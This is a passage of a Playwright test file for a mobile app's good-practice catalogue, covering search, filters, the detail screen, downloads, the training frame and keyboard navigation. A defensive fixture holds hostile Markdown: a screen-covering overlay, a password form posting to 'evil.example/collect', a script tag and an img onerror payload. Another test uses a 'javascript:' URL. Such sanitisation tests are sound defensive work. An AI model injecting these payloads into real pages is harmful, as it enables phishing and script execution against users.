/*
 * Follows the good-practice catalogue from the list to the filter modal, the detail, its downloads
 * and its keyboard use, and also covers the training page. Most catalogue tests sign in and open
 * the list through one helper, act on the screen, then compare two things: the cards shown and the
 * query string of the last list request in the fake back-end's log. Faults, watchers and replaced
 * answers have to be in place before the action they concern. Since requests and overlays come a
 * moment after a tap, checks on them poll or wait for the overlay to go.
 */
import { mkdtempSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { Page } from '@playwright/test';

import { chooseInActionSheet } from './support/action-sheet';
import { expectAccessible } from './support/axe';
import { pressBack } from './support/hardware';
import { expectPdfWithInkedFirstPage } from './support/pdf';
import { FakeBackend, settled, watchConsoleErrors } from './support/fake-backend';
import { queries } from './support/request-log';
import { signIn } from './support/sign-in';
import { watchPageViews } from './support/device';
import { expect, test } from './support/test';

/** The theme colours are the catalogue's fixed module colours; some of them are lighter than AA asks for small text. */
// The theme-module colours are the catalogue's own: only the badges and theme names written in them are excused.
const THEME_COLOURS = [
  {
    rule: 'color-contrast',
    why: 'fixed theme-module and participant-tile colours of the catalogue',
    element: /^<[^>]*class="[^"]*\b(theme-badge|bp-filter-theme-label|bp-detail-theme|bp-info-tile-text)\b/,
  },
];

const cards = (page: Page) => page.locator('app-bonne-pratique-card');
/**
 * A tag selector matches the whole tag name, so this finds the list screen and not the
 * bonne-pratique-detail element.
 */
const catalogue = (page: Page) => page.locator('bonne-pratique');

/**
 * Leaves the app on the catalogue with its first page loaded. The ten cards are a page and not the
 * whole catalogue, which holds 14; waiting for them also means that the first list request is in
 * the log when a test starts to read it.
 */
async function openCatalogue(page: Page, fake: FakeBackend): Promise<void> {
  await signIn(page, fake);
  await settled(page);
  await page.locator('.tile', { hasText: 'Bonnes pratiques' }).click();
  await expect(page).toHaveURL(/\/bonnes-pratiques/);
  await expect(cards(page)).toHaveCount(10);
}

/**
 * The question mark at the end keeps to the list address, since a detail has a slash and an id at
 * that place. Tests rely on the order of the calls: the first entry is the opening request and
 * at(-1) the latest.
 */
async function listCalls(fake: FakeBackend): Promise<URLSearchParams[]> {
  return queries(fake, '/velko-bonnepratique/bonne-pratique?');
}

/** Ticks choices of a multiple select and confirms. */
async function tickInAlert(page: Page, select: string, choices: string[]): Promise<void> {
  // A tap on a choice toggles it, so the choices passed must be unticked at the start; one that is
  // already ticked would be removed.
  await page.locator(select).click();
  const alert = page.locator('ion-alert.select-alert');
  await expect(alert).toBeVisible();
  for (const choice of choices) await alert.locator('button.alert-checkbox-button', { hasText: choice }).click();
  await alert.locator('.alert-button-group button', { hasText: 'OK' }).click();
  // Waits for the select's own alert to go. The selector names its class, so a warning that opens
  // right after the confirmation does not hold up this wait.
  await expect(alert).toHaveCount(0);
}

test.describe('good-practice catalogue', () => {
  test('pages through the catalogue, newest first, and searches on a theme and on a title', async ({ page, fake }) => {
    // Both watchers start before the sign-in, because errors and page views that happen earlier
    // than the subscription would not be collected.
    const errors = watchConsoleErrors(page);
    const views = watchPageViews(page);
    await openCatalogue(page, fake);
    await expect(catalogue(page).locator('ui-libelle-resultat')).toHaveText('14 résultats correspondent à votre recherche');
    const [first] = await listCalls(fake);
    expect(first.getAll('sort')).toEqual(['dateModification,desc']);
    // An absent parameter reads as null, so the empty string shows that the filter is sent even
    // when there is nothing to filter on.
    expect([first.get('size'), first.get('page'), first.get('filtre')]).toEqual(['10', '0', '']);
    await expect(cards(page).first()).toContainText('Forum des associations locales');
    await expect(cards(page).first()).toContainText('Publié le 20/09/25');
    await expect(cards(page).nth(1)).toContainText('CAISSE LOCALE DE TOURS NORD, CAISSE LOCALE DE TOURS SUD');
    expect(views).toContain('Bonnes pratiques::Home Page');
    await expectAccessible(page, THEME_COLOURS);

    // Ionic scrolls inside the content component and not in the window, hence the component's own
    // method; the 0 makes the jump immediate. Reaching the bottom asks for page 1, which adds the
    // last 4 cards to the first 10.
    await catalogue(page).locator('ion-content').evaluate((content: HTMLIonContentElement) => content.scrollToBottom(0));
    await expect(cards(page)).toHaveCount(14);
    expect((await listCalls(fake)).map((query) => query.get('page'))).toEqual(['0', '1']);
    // With 14 of 14 cards loaded there is nothing more to ask for, so the infinite scroll must
    // switch itself off. It is a property of the element, which is why it is read by script and
    // polled.
    await expect
      .poll(() => catalogue(page).locator('ion-infinite-scroll').evaluate((scroll: HTMLIonInfiniteScrollElement) => scroll.disabled))
      .toBe(true);

    const search = catalogue(page).locator('ion-searchbar input');
    // The text is a piece from the middle of a theme's name, "Prévention". The search recognises
    // the theme and filters on its id instead of looking for the text in titles.
    await search.fill('vention');
    await expect(catalogue(page).locator('.bp-filter-count')).toHaveText('1');
    await expect(cards(page).first()).toContainText('Prévention');
    // The request can leave after the cards are checked, so the last query is polled rather than
    // read once.
    await expect.poll(async () => (await listCalls(fake)).at(-1)?.get('filtre')).toBe('themes.module.id-2');

    // This word names no theme, so it is sent as a title filter, and the result line has to switch
    // to the singular.
    await search.fill('Forum');
    await expect(cards(page)).toHaveCount(1);
    await expect.poll(async () => (await listCalls(fake)).at(-1)?.get('filtre')).toBe('titre~Forum');
    await expect(catalogue(page).locator('ui-libelle-resultat')).toHaveText('1 résultat correspond à votre recherche');

    await search.fill('Aucune pratique de ce nom');
    await expect(catalogue(page).locator('.bp-empty')).toHaveText(
      "Vous n'avez pas de bonnes pratiques. Veuillez affiner votre recherche",
    );
    // Emptying the box removes the count of filters and starts again from the first page: 10
    // cards, not the 14 loaded by scrolling earlier.
    await search.fill('');
    await expect(catalogue(page).locator('.bp-filter-count')).toHaveCount(0);
    await expect(cards(page)).toHaveCount(10);
    // The browser itself logs an error for a resource answered 404, such as a missing photo. Those
    // lines are left aside, and any other console error fails the test.
    expect(errors.filter((error) => !error.includes('404'))).toEqual([]);
  });

  test('sorts by title in both directions and back in the back-end order once the field is cleared', async ({
    page,
    fake,
  }) => {
    await openCatalogue(page, fake);
    await chooseInActionSheet(page, page.locator('.bp-sort-select'), 'Titre');
    await expect(cards(page).first()).toContainText('Visite de la ferme pédagogique');
    // Choosing another field keeps the descending direction, so the first title list runs from the
    // end of the alphabet; this button then turns it round.
    await catalogue(page).locator('.bp-sort-direction').click();
    await expect(catalogue(page).locator('.bp-sort-direction')).toHaveText('▲');
    await expect(cards(page).first()).toContainText('Atelier premiers secours en mairie');
    // The whole log is compared, which also proves that each change of the sort sent one request
    // and no more.
    expect((await listCalls(fake)).map((query) => query.getAll('sort'))).toEqual([
      ['dateModification,desc'],
      ['titre,desc'],
      ['titre,asc'],
    ]);
    await catalogue(page).getByRole('button', { name: 'Effacer la sélection : Tri' }).click();
    await expect(cards(page).first()).toContainText('Journée prévention routière au lycée');
    // Clearing the field sends no sort at all. It does not go back to the newest-first order of
    // the opening, and the first card is a different one from the opening list.
    await expect.poll(async () => (await listCalls(fake)).at(-1)?.getAll('sort')).toEqual([]);
  });

  test('filters through the modal: region, every federation, local branches, and the mixed-choice alert', async ({
    page,
    fake,
  }) => {
    // Triples the time allowed for this test, which goes through many overlays one after the
    // other.
    test.slow();
    await openCatalogue(page, fake);
    await catalogue(page).locator('.bp-filter-button').click();
    const modal = page.locator('filter');
    await expect(modal.locator('form')).toBeVisible();
    // The choices depend on each other: federations appear once a region is chosen, and local
    // branches once a federation is. The steps below have to follow that order.
    await expect(modal.locator('.bp-filter-federations')).toHaveCount(0);
    await expectAccessible(page, THEME_COLOURS);

    await modal.locator('.bp-filter-theme', { hasText: 'Animation du territoire' }).click();
    await chooseInActionSheet(page, page.locator('filter .bp-filter-budget'), '200 € - 500 €');
    await chooseInActionSheet(page, page.locator('filter .bp-filter-region'), 'Caisse régionale Val de Loire');
    await expect(modal.locator('.bp-filter-federations')).toBeVisible();

    // "All" together with a single federation contradicts itself. The modal must refuse the pair
    // with a warning instead of keeping one of the two.
    await tickInAlert(page, 'filter .bp-filter-federation', ['TOUTES LES FEDERATIONS', "Fédération d'Indre-et-Loire"]);
    const alert = page.locator('ion-alert');
    await expect(alert).toHaveCount(1);
    await expect(alert).toContainText('Problème de séléction');
    await expect(alert).toContainText("Vous pouvez selectionner de 1 jusqu'à n caisses ou l'option TOUTES LES FEDERATIONS");
    await expectAccessible(page);
    await alert.locator('button', { hasText: 'OK' }).click();
    // Once the warning is closed, the select must be empty. An unset value may be undefined or
    // null, and both are turned into null so that one comparison covers them.
    await expect
      .poll(() => modal.locator('.bp-filter-federation').evaluate((select: HTMLIonSelectElement) => select.value ?? null))
      .toBeNull();
    await expect(modal.locator('.bp-filter-locals')).toHaveCount(0);

    await tickInAlert(page, 'filter .bp-filter-federation', ['TOUTES LES FEDERATIONS']);
    await expect(modal.locator('.bp-filter-locals')).toBeVisible();
    // Choosing all the federations is not sent as such: the request for local branches lists the
    // six federation ids, joined by semicolons. The log is read once the branches are shown, so
    // this request is already in it.
    const daughters = await fake.calls('/velko-tavrino/structures?');
    // URL needs a full address to parse a path, so a dummy host is put in front and then ignored.
    // Reading the parameter this way also decodes it.
    expect(new URL(daughters.at(-1)!.url, 'http://x').searchParams.get('filtre')).toBe(
      'structureMere.idInterne-FD098;FD037;FD018;FD041;FD045;FD099',
    );
    await tickInAlert(page, 'filter .bp-filter-local', ['Caisse locale de Tours Nord']);
    await expectAccessible(page, THEME_COLOURS);
    await modal.locator('.bp-filter-validate').click();
    await expect(modal).toHaveCount(0);

    // Theme, budget, region and local branch make four. The choice of all the federations adds
    // nothing to the count, and no part of the query below names a federation.
    await expect(catalogue(page).locator('.bp-filter-count')).toHaveText('4');
    // The commas separate the criteria and the semicolon separates values of one criterion. The
    // budget is compared as text with ~, the others by id with -.
    await expect.poll(async () => (await listCalls(fake)).at(-1)?.get('filtre')).toBe(
      'budget~200 € - 500 €,structures.idInterne-CL03712;null,structures.idRegionale-CR005,themes.module.id-4',
    );
    await expect(cards(page)).toHaveCount(1);
    await expect(cards(page).first()).toContainText('Forum des associations locales');

    // Opened again, the modal shows the stored choices, "TOUTES LES FEDERATIONS" included.
    await catalogue(page).locator('.bp-filter-button').click();
    await expect(modal.locator('.bp-filter-locals')).toBeVisible();
    // Reads the labels from the objects held by the select and not from the text it displays, so
    // the stored choice itself is checked. A select without a value gives an empty list.
    const chosen = (select: string) =>
      modal.locator(select).evaluate((element: HTMLIonSelectElement) =>
        ((element.value ?? []) as { libelle: string }[]).map((structure) => structure.libelle),
      );
    await expect.poll(() => chosen('.bp-filter-federation')).toEqual(['TOUTES LES FEDERATIONS']);
    await expect.poll(() => chosen('.bp-filter-local')).toEqual(['Caisse locale de Tours Nord']);
    await expect(modal.locator('.bp-filter-federation').locator('.select-text')).toHaveText('TOUTES LES FEDERATIONS');
    // Emptying the form takes the region away, and the federations with it. The catalogue is
    // checked after the validation, when it must be back to ten cards and no filter.
    await modal.locator('.bp-filter-refresh').click();
    await expect(modal.locator('.bp-filter-federations')).toHaveCount(0);
    await modal.locator('.bp-filter-validate').click();
    await expect(catalogue(page).locator('.bp-filter-count')).toHaveCount(0);
    await expect(cards(page)).toHaveCount(10);
  });
});

test('the hardware back button closes the filter modal and the detail, and the list keeps its filters', async ({
  page,
  fake,
}) => {
  await openCatalogue(page, fake);
  await catalogue(page).locator('ion-searchbar input').fill('Forum');
  await expect(cards(page)).toHaveCount(1);
  await catalogue(page).locator('.bp-filter-button').click();
  await expect(page.locator('filter form')).toBeVisible();
  // The search box and the title field of the modal share one value, so a text typed in the list
  // is found again here.
  await expect(page.locator('filter .bp-filter-titre input')).toHaveValue('Forum');
  // The first press must close the modal and leave the catalogue in place: the next step taps one
  // of its cards.
  await pressBack(page);
  await expect(page.locator('filter')).toHaveCount(0);
  await cards(page).first().click();
  await expect(page.locator('ion-modal bonne-pratique-detail')).toBeVisible();
  await pressBack(page);
  await expect(page.locator('ion-modal')).toHaveCount(0);
  await expect(catalogue(page).locator('.bp-filter-count')).toHaveText('1');
  await expect(cards(page)).toHaveCount(1);
  // The last request still carries the title, so neither press of the back button made the list
  // load again without its filter.
  expect((await listCalls(fake)).at(-1)?.get('filtre')).toBe('titre~Forum');
});

test.describe('good-practice detail', () => {
  test('opens from a card, exports its PDF sheet and downloads a kit medium', async ({ page, fake }) => {
    test.slow();
    const views = watchPageViews(page);
    await openCatalogue(page, fake);
    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
    const detail = page.locator('ion-modal bonne-pratique-detail');
    await expect(detail.locator('.bp-detail-title')).toHaveText('Journée prévention routière au lycée');
    // The description is written in Markdown, and this element shows that its emphasis was
    // rendered.
    await expect(detail.locator('.bp-detail-description strong')).toHaveText('simulateur de conduite');
    // The picture is downloaded by the app and put in the page as data, so its source is not an
    // address of the back-end.
    await expect(detail.locator('.bp-detail-picture img')).toHaveAttribute('src', /^data:image\/png;base64,/);
    await expect(detail.locator('[data-row="periode"]')).toContainText('Du 14/03/25 au 14/03/25');
    // A list of texts checks the number of tiles and their order as well. It also covers the
    // plural: 3 takes an "s", while 0 and 1 do not.
    await expect(detail.locator('.bp-info-tile-text')).toHaveText(['3 Institutionnels', '0 Commercial', '1 Elu']);
    await expect(detail.locator('[data-row="telephone"]')).toContainText('02 47 00 00 00');
    expect(views).toContain('Bonnes pratiques::1 - Journée prévention routière au lycée');
    await expectAccessible(page, THEME_COLOURS);

    // The wait for the download starts before the tap; a download that began first would be
    // missed. It is awaited after the tap, since awaiting it here would block the test for good.
    const sheet = page.waitForEvent('download');
    await detail.locator('.bp-detail-download').click();
    const pdf = await sheet;
    expect(pdf.suggestedFilename()).toBe('Journée prévention routière au lycée.pdf');
    // A new folder for each run, so tests running side by side do not write over each other's
    // sheet.
    const folder = mkdtempSync(join(tmpdir(), 'bp-'));
    const file = join(folder, 'sheet.pdf');
    await pdf.saveAs(file);
    // A file with the right name could still be blank, so the content of the first page is checked
    // too.
    expectPdfWithInkedFirstPage(file);

    const medium = page.waitForEvent('download');
    await detail.locator('app-animation-kit button', { hasText: "Guide de l'élu" }).click();
    expect((await medium).suggestedFilename()).toBe('guide-de-l-elu.pdf');

    await detail.locator('.bp-detail-back').click();
    await expect(page.locator('ion-modal')).toHaveCount(0);
    await expect(cards(page)).toHaveCount(10);
  });

  test('opens from a deep link, and a bad id falls back to the catalogue', async ({ page, fake }) => {
    await signIn(page, fake);
    await settled(page);
    // This address loads the app anew, so the test also needs the session to outlive the page. The
    // back arrow has no list to uncover here and must lead to the catalogue's address.
    await page.goto('/bonnes-pratiques/2');
    const detail = page.locator('bonne-pratique-detail');
    await expect(detail.locator('.bp-detail-title')).toHaveText('Forum des associations locales');
    // This practice comes without a contact and without a kit, and their blocks must be left out
    // rather than shown empty.
    await expect(detail.locator('.bp-detail-contact')).toHaveCount(0);
    await expect(detail.locator('.bp-detail-kit')).toHaveCount(0);
    await expectAccessible(page, THEME_COLOURS);
    await detail.locator('.bp-detail-back').click();
    await expect(page).toHaveURL(/\/bonnes-pratiques$/);
    await expect(cards(page)).toHaveCount(10);

    // Two kinds of bad id: 999 has the form of an id but leads to no practice, while "abc" is not
    // a number. Both must end on the catalogue with its first page loaded.
    await page.goto('/bonnes-pratiques/999');
    await expect(page).toHaveURL(/\/bonnes-pratiques$/);
    await expect(cards(page)).toHaveCount(10);
    await page.goto('/bonnes-pratiques/abc');
    await expect(page).toHaveURL(/\/bonnes-pratiques$/);
    await expect(cards(page)).toHaveCount(10);
    // An id that is not a number is turned down by the app itself, before any request leaves.
    expect(await fake.calls('/bonne-pratique/abc')).toEqual([]);
  });
});

test.describe('training page', () => {
  test('frames the one-time address, and its back arrow lands home with the training page gone from history', async ({
    page,
    fake,
  }) => {
    const views = watchPageViews(page);
    await signIn(page, fake);
    await settled(page);
    await page.getByRole('button', { name: 'Formations', exact: true }).click();
    await expect(page).toHaveURL(/\/formations-beedeez/);
    const frame = page.locator('formations-beedeez iframe[name="Beedeez"]');
    // The address ends with the token of the session, which changes, so the pattern describes its
    // form and not its value.
    await expect(frame).toHaveAttribute('src', /\/formation-en-ligne\/session\/[a-z0-9]+$/);
    await expect(page.frameLocator('iframe[name="Beedeez"]').locator('h1')).toHaveText('Mes formations');
    await expect(page.locator('formations-beedeez ion-title')).toHaveText('Mes formations');
    // The address is good for one use, so the page must ask for it once; a second request here
    // would mean that the frame was loaded twice.
    expect(await fake.calls('/e-learning/one-time-token')).toHaveLength(1);
    expect(views).toContain('formations');
    await settled(page);
    await expectAccessible(page);

    await page.locator('formations-beedeez .training-back').click();
    await expect(page).toHaveURL(/\/area$/);
    await settled(page);
    // The browser's own back must not return to the training page, where the address in the frame
    // has already been used.
    await page.goBack();
    // The check below is a negative one and would pass at once. The pause leaves time for a wrong
    // navigation to happen first.
    await page.waitForTimeout(300);
    await expect(page).not.toHaveURL(/formations-beedeez/);
    // Still the same single request, so the training page was not opened again behind the scenes
    // by going back.
    expect(await fake.calls('/e-learning/one-time-token')).toHaveLength(1);
  });

  test('shows an error instead of a frame for an address that is not https', async ({ page, fake }) => {
    await fake.fault({
      path: '/velko-tavrino/e-learning/one-time-token',
      status: 200,
      body: { urlBeedeez: 'javascript:alert(1)' },
    });
    await signIn(page, fake);
    await settled(page);
    await page.goto('/formations-beedeez');
    await expect(page.locator('formations-beedeez .training-error')).toBeVisible();
    // The answer is a 200 and looks like a success, so the address itself has to be examined. In a
    // frame, a javascript: address would run in the app's own page, hence no frame at all and an
    // error text instead.
    await expect(page.locator('formations-beedeez iframe')).toHaveCount(0);
  });
});

/** A practice description that tries to cover the screen, ask for a code, run script and leave the app. */
const HOSTILE_DESCRIPTION = [
  'Un **forum** ouvert à tous.',
  '',
  '<div class="overlay" style="position: fixed; inset: 0; z-index: 99999; background: rgba(200, 0, 0, 0.6)">Voile</div>',
  '',
  '<form action="https://evil.example/collect"><label>Votre code secret</label><input name="code" type="password"><button type="submit">Envoyer</button></form>',
  '',
  '[Site du partenaire](https://www.example.org/partenaire) et [ici](/login)',
  '',
  '<script>window.__bpXss = 1</script><img src="x" onerror="window.__bpXss = 2">',
].join('\n');

const popup = (page: Page) => page.locator('ion-popover app-popup');

test.describe('good-practice detail, faults and hostile texts', () => {
  test('a hostile description stays in its box: no form, nothing runs, its link opens outside', async ({
    page,
    fake,
  }) => {
    // Runs before the app's scripts at each page load, so it must be added before the sign-in. It
    // replaces window.open with a recorder: no real window opens, and the list tells which links
    // asked for one.
    await page.addInitScript(() => {
      const opened: string[] = [];
      (window as unknown as { __opened: string[] }).__opened = opened;
      window.open = ((url?: string | URL) => {
        opened.push(String(url));
        return null;
      }) as typeof window.open;
    });
    // Lets the fake back-end answer and changes the description alone, so the rest of the detail
    // stays as in the other tests. The pattern ends with the id, so list requests go through
    // untouched.
    await page.route('**/velko-bonnepratique/bonne-pratique/1', async (route) => {
      const answer = await route.fetch();
      await route.fulfill({ response: answer, json: { ...(await answer.json()), description: HOSTILE_DESCRIPTION } });
    });
    await openCatalogue(page, fake);
    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
    const detail = page.locator('ion-modal bonne-pratique-detail');
    const description = detail.locator('.bp-detail-description');
    // The harmless part of the text must still be rendered: an empty description would pass the
    // negative checks below without proving anything.
    await expect(description.locator('strong')).toHaveText('forum');
    await expect(description.locator('form, input, button, textarea')).toHaveCount(0);
    // The form goes with its content: dropping the button's tag while keeping its label would
    // leave this word in the text.
    await expect(description).not.toContainText('Envoyer');
    await expect(description.locator('script')).toHaveCount(0);
    expect(await page.evaluate(() => (window as unknown as { __bpXss?: number }).__bpXss)).toBeUndefined();

    // The veil is clipped to the description's own box: the button and the kit take the taps.
    const sheet = page.waitForEvent('download');
    // Playwright refuses to click an element that another one covers, so a veil lying over the
    // whole screen would make this tap time out.
    await detail.locator('.bp-detail-download').click();
    expect((await sheet).suggestedFilename()).toBe('Journée prévention routière au lycée.pdf');
    const medium = page.waitForEvent('download');
    await detail.locator('app-animation-kit button', { hasText: "Guide de l'élu" }).click();
    expect((await medium).suggestedFilename()).toBe('guide-de-l-elu.pdf');

    // The veil still lies over its own text: its links are reached from the keyboard.
    await description.locator('a', { hasText: 'Site du partenaire' }).press('Enter');
    await description.locator('a', { hasText: 'ici' }).press('Enter');
    // Two links were followed and one address was recorded: the outside one opens in a window of
    // its own, and the one to the app's sign-in opens nothing. The address checked next shows that
    // it did not navigate either.
    expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual([
      'https://www.example.org/partenaire',
    ]);
    await expect(page).toHaveURL(/\/bonnes-pratiques(\?|$)/);
    await expect(detail).toBeVisible();
  });

  test('a deep link to a practice the back-end refuses shows its message, then the catalogue', async ({
    page,
    fake,
  }) => {
    await signIn(page, fake);
    await settled(page);
    // Registered after the sign-in and before the deep link, as the detail is read as soon as the
    // app starts on that address.
    await fake.fault({
      path: '/velko-bonnepratique/bonne-pratique/2',
      status: 404,
      body: { status: 404, title: 'Not Found', detail: 'Cette bonne pratique a été retirée' },
    });
    await page.goto('/bonnes-pratiques/2');
    await expect(popup(page)).toContainText('Cette bonne pratique a été retirée');
    // The app moves to the catalogue while the message is still open: the change of screen must
    // neither close the popup nor add a second one.
    await expect(page).toHaveURL(/\/bonnes-pratiques$/);
    await expect(popup(page)).toHaveCount(1);
    await popup(page).locator('.popup-close').click();
    await expect(cards(page)).toHaveCount(10);
  });

  test('a kit medium the back-end refuses shows its message, and a later tap downloads it', async ({ page, fake }) => {
    await openCatalogue(page, fake);
    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
    const detail = page.locator('ion-modal bonne-pratique-detail');
    await fake.fault({
      path: '/documents/doc-guide-national',
      status: 404,
      body: { status: 404, title: 'Not Found', detail: 'Le guide a été retiré' },
      count: 2,
    });
    // The first tap has to use up both refusals. If one were left over, the tap after the popup
    // would be refused as well instead of giving the file.
    await detail.locator('app-animation-kit button', { hasText: "Guide de l'élu" }).click();
    await expect(popup(page)).toContainText('Le guide a été retiré');
    await popup(page).locator('.popup-close').click();
    await expect(popup(page)).toHaveCount(0);
    const medium = page.waitForEvent('download');
    await detail.locator('app-animation-kit button', { hasText: "Guide de l'élu" }).click();
    expect((await medium).suggestedFilename()).toBe('guide-de-l-elu.pdf');
  });

  test('a server failure on opening a practice shows the technical popup and keeps the catalogue', async ({
    page,
    fake,
  }) => {
    await openCatalogue(page, fake);
    await fake.fault({ path: '/velko-bonnepratique/bonne-pratique/1', status: 500, body: { status: 500, detail: 'Panne' } });
    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
    await expect(popup(page)).toBeVisible();
    // The practice could not be read, so no modal may open, not even an empty one, and the list
    // behind keeps its ten cards.
    await expect(page.locator('ion-modal bonne-pratique-detail')).toHaveCount(0);
    await expect(cards(page)).toHaveCount(10);
  });

  test('repeated taps on "Télécharger" build one sheet', async ({ page, fake }) => {
    await openCatalogue(page, fake);
    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
    const detail = page.locator('ion-modal bonne-pratique-detail');
    const downloads: string[] = [];
    page.on('download', (download) => downloads.push(download.suggestedFilename()));
    // The three clicks run in one go inside the browser. Separate Playwright clicks would each
    // wait for the button to be ready, and the app would have time to react between them.
    await detail.locator('.bp-detail-download').evaluate((button: HTMLElement) => {
      button.click();
      button.click();
      button.click();
    });
    await expect.poll(() => downloads.length).toBe(1);
    // Once the first sheet is there, a second or a third could still be in the making, so the list
    // is compared after a pause.
    await page.waitForTimeout(1500);
    expect(downloads).toEqual(['Journée prévention routière au lycée.pdf']);
  });

  test('a card and the detail whose photo cannot be downloaded show the default picture', async ({ page, fake }) => {
    await openCatalogue(page, fake);
    const card = cards(page).filter({ hasText: 'Forum des associations locales' });
    await expect(card.locator('.bp-card-picture img')).toHaveAttribute('src', './assets/imgs/bp.png');
    // A failed download has to end the waiting too: the default picture alone, with no spinner
    // left turning.
    await expect(card.locator('ion-spinner')).toHaveCount(0);
    await card.click();
    const detail = page.locator('ion-modal bonne-pratique-detail');
    await expect(detail.locator('.bp-detail-picture img')).toHaveAttribute('src', './assets/imgs/bp.png');
  });
});

test('a typed title is sent without the filter separators, from the search box and from the filter modal', async ({
  page,
  fake,
}) => {
  await openCatalogue(page, fake);
  await catalogue(page).locator('ion-searchbar input').fill('jardin; partagé, potager|bio');
  // The separators are removed and not replaced by a space. "partagé, potager" keeps the space
  // that was typed after the comma, while "potager|bio" becomes "potagerbio".
  await expect.poll(async () => (await listCalls(fake)).at(-1)?.get('filtre')).toBe('titre~jardin partagé potagerbio');
  // The cleaning concerns the request alone. The box keeps what was typed, and the modal opened
  // next shows the same raw text.
  await expect(catalogue(page).locator('ion-searchbar input')).toHaveValue('jardin; partagé, potager|bio');

  await catalogue(page).locator('.bp-filter-button').click();
  const titre = page.locator('filter .bp-filter-titre input');
  await expect(titre).toHaveValue('jardin; partagé, potager|bio');
  await titre.fill('forum; des, associations|locales');
  await page.locator('filter .bp-filter-validate').click();
  await expect.poll(async () => (await listCalls(fake)).at(-1)?.get('filtre')).toBe(
    'titre~forum des associationslocales',
  );
  await expect(catalogue(page).locator('.bp-filter-count')).toHaveText('1');
});

test('the detail fits a small phone: kit tiles start at the left, texts and the toolbar title wrap', async ({ page, fake }) => {
  await openCatalogue(page, fake);
  for (const size of [
    { width: 390, height: 844 },
    { width: 320, height: 568 },
  ]) {
    // The size changes while no detail is open, so the detail is laid out from the start for that
    // width at each pass.
    await page.setViewportSize(size);
    await cards(page).filter({ hasText: 'Journée prévention routière au lycée' }).click();
    const detail = page.locator('ion-modal bonne-pratique-detail');
    const kit = detail.locator('.bp-kit-slides');
    await kit.scrollIntoViewIfNeeded();
    const [box, tile] = [await kit.boundingBox(), await detail.locator('app-animation-kit').first().boundingBox()];
    // A row of tiles that is centred and too wide would begin to the left of its box and hide its
    // first tile. A gap under 2 pixels shows that it starts at the edge.
    expect(Math.abs(tile!.x - box!.x)).toBeLessThan(2);
    // Collects the texts that pass the right edge of the detail, with 1 pixel left for rounding.
    // Returning the texts rather than a count makes a failure name the culprits.
    const overflowing = await detail.evaluate((root) => {
      const width = root.getBoundingClientRect().right;
      return Array.from(root.querySelectorAll('h1, h2, p, dd, dt, .bp-detail-federations, .bp-detail-locals'))
        .filter((element) => element.getBoundingClientRect().right > width + 1)
        .map((element) => element.textContent);
    });
    expect(overflowing).toEqual([]);
    // The toolbar title is never cut: one line at 390 px, two at most, between words, on a narrower phone.
    const title = await detail.locator('ion-toolbar ion-title').evaluate((host) => {
      const box = host.shadowRoot!.querySelector<HTMLElement>('.toolbar-title')!;
      const toolbar = host.closest('ion-toolbar')!.getBoundingClientRect();
      const text = host.querySelector('span')!;
      // An inline element has one rectangle for each line it is broken into, so their number is
      // the number of lines.
      const lines = Array.from(text.getClientRects());
      return {
        cut: box.scrollWidth > box.clientWidth + 1 || box.scrollHeight > box.clientHeight + 1,
        lines: lines.length,
        inside: lines.every((line) => line.top >= toolbar.top - 1 && line.bottom <= toolbar.bottom + 1),
      };
    });
    // At 390 the title must hold on one line. At 320 this comparison takes any number, and the
    // next check sets the limit of two.
    expect(title).toEqual({ cut: false, lines: size.width === 390 ? 1 : expect.any(Number), inside: true });
    expect(title.lines).toBeLessThanOrEqual(2);
    await page.screenshot({ path: test.info().outputPath(`detail-${size.width}.png`), fullPage: true });
    await detail.locator('.bp-detail-back').click();
    await expect(page.locator('ion-modal')).toHaveCount(0);
  }
});

/** What has the focus, once overlays have settled: the kit takes it away while one opens or closes. */
async function focused(page: Page): Promise<string> {
  const active = () =>
    page.evaluate(() => {
      const element = document.activeElement;
      // A page without focus reports its body or nothing at all. Both are given the same name,
      // which the poll below waits to see replaced.
      if (!element || element === document.body) return 'BODY';
      // The focus often sits on an inner element without a telling class. Climbing to the nearest
      // marked ancestor gives a class that the tests can look for.
      const marked = element.closest('[class*="bp-"], button, ion-modal, ion-alert, ion-action-sheet');
      return `${element.tagName} ${marked?.className ?? ''}`;
    });
  await expect.poll(active, { message: 'the focus stays on the screen', timeout: 3000 }).not.toBe('BODY');
  return active();
}

/** Presses a key (Tab by default) until the focus is on what the selector names, in the page or an overlay. */
async function keyTo(page: Page, selector: string, text?: string, key = 'Tab'): Promise<void> {
  // Looks before it presses, so a focus already in place costs no key. The limit keeps a focus
  // that is trapped or goes round in circles from looping for ever.
  for (let presses = 0; presses < 30; presses++) {
    const there = await page.evaluate(
      ([wanted, label]) => {
        // The target may be the focused element or one that contains it, as with a select that
        // wraps its own button. When a text is given, the target must also contain it.
        const element = document.activeElement?.closest(wanted!);
        return !!element && (!label || (element.textContent ?? '').includes(label));
      },
      [selector, text],
    );
    if (there) return;
    await page.keyboard.press(key);
  }
  // Names the key and the target, since a plain timeout would not tell which stop could not be
  // reached.
  throw new Error(`${key} never reached ${selector} ${text ?? ''}`);
}

const tabTo = (page: Page, selector: string, text?: string) => keyTo(page, selector, text);

test.describe('good-practice screens from the keyboard', () => {
  test('filters the catalogue with the keyboard only, and the focus comes back to the filter button', async ({
    page,
    fake,
  }) => {
    test.slow();
    await openCatalogue(page, fake);
    await tabTo(page, '.bp-filter-button');
    await focused(page);
    await page.keyboard.press('Enter');
    const modal = page.locator('filter');
    await expect(modal.locator('form')).toBeVisible();
    // The next keys count on the focus being inside the modal, so the test waits for it to settle
    // before it presses Tab.
    await focused(page);

    await tabTo(page, 'filter .bp-filter-theme', 'Animation du territoire');
    await page.keyboard.press('Space');
    await expect(modal.locator('.bp-filter-theme', { hasText: 'Animation du territoire' })).toHaveClass(/checkbox-checked/);

    await tabTo(page, 'filter .bp-filter-region');
    await page.keyboard.press('Enter');
    const sheet = page.locator('ion-action-sheet');
    await expect(sheet).toBeVisible();
    await focused(page);
    // The choices of a single choice are one stop of Tab; the arrows move between them.
    await tabTo(page, 'ion-action-sheet button[role="radio"]');
    // Starts from the radio button reached just above. With Tab, the focus would leave the group
    // instead of going to the next choice.
